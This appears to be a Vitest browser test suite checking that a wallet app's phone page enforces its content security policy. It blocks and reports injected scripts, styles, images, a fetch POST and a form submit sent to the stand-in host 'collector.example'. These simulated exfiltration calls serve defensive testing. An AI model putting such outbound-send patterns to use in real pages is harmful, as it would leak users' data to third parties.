// The built phone page's content security policy, as Chromium enforces it: what the app needs goes
// through, anything else is refused and heard by the harness, which fails every other test on one.
import { describe, expect, it } from 'vitest';
import { phonePage, sandbox, signIn, takePolicyViolations } from './harness';
import { en } from './labControls';
import { demoMembers } from '../sandbox/seed';

const member = demoMembers[0]!;

describe('the content security policy of the built phone page', () => {
  it('lets the app sign in and reach its wallet server, with nothing refused', async () => {
    await sandbox.reset();
    const page = await phonePage('A');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain(`connect-src 'self' ${sandbox.url}`);
    await signIn(page, member.phone);
    expect(takePolicyViolations()).toEqual([]);
  });

  // Each way markup that reached the page could act: each is refused, and the refusal is heard.
  it.each([
    {
      what: 'a script written into the page',
      directive: 'script-src-elem',
      act: () => {
        const script = document.createElement('script');
        script.textContent = 'window.name = "ran"';
        document.body.append(script);
      },
    },
    {
      what: 'an image from another origin',
      directive: 'img-src',
      act: () => {
        const image = document.createElement('img');
        image.src = 'https://images.example/pixel.png';
        document.body.append(image);
      },
    },
    {
      what: 'a request to an origin the app never needs',
      directive: 'connect-src',
      act: () => {
        void fetch('https://collector.example/', { method: 'POST', body: 'x' }).catch(() => {
          // The refusal is the point; the test reads it from the policy's report.
        });
      },
    },
    {
      what: 'a style element written into the page',
      directive: 'style-src-elem',
      act: () => {
        const style = document.createElement('style');
        style.textContent = 'body { display: none }';
        document.head.append(style);
      },
    },
    {
      what: 'a form sent anywhere',
      directive: 'form-action',
      act: () => {
        const form = document.createElement('form');
        form.action = 'https://collector.example/';
        form.method = 'post';
        document.body.append(form);
        form.submit();
      },
    },
  ])('refuses $what and reports it', async ({ directive, act }) => {
    const page = await phonePage('A');
    await page.getByLabel(en('session.profileCodeLabel')).waitFor();
    await page.evaluate(act);
    await expect.poll(() => takePolicyViolations().map((seen) => seen.directive)).toContain(directive);
    expect(await page.evaluate(() => window.name)).not.toBe('ran');
  });
});
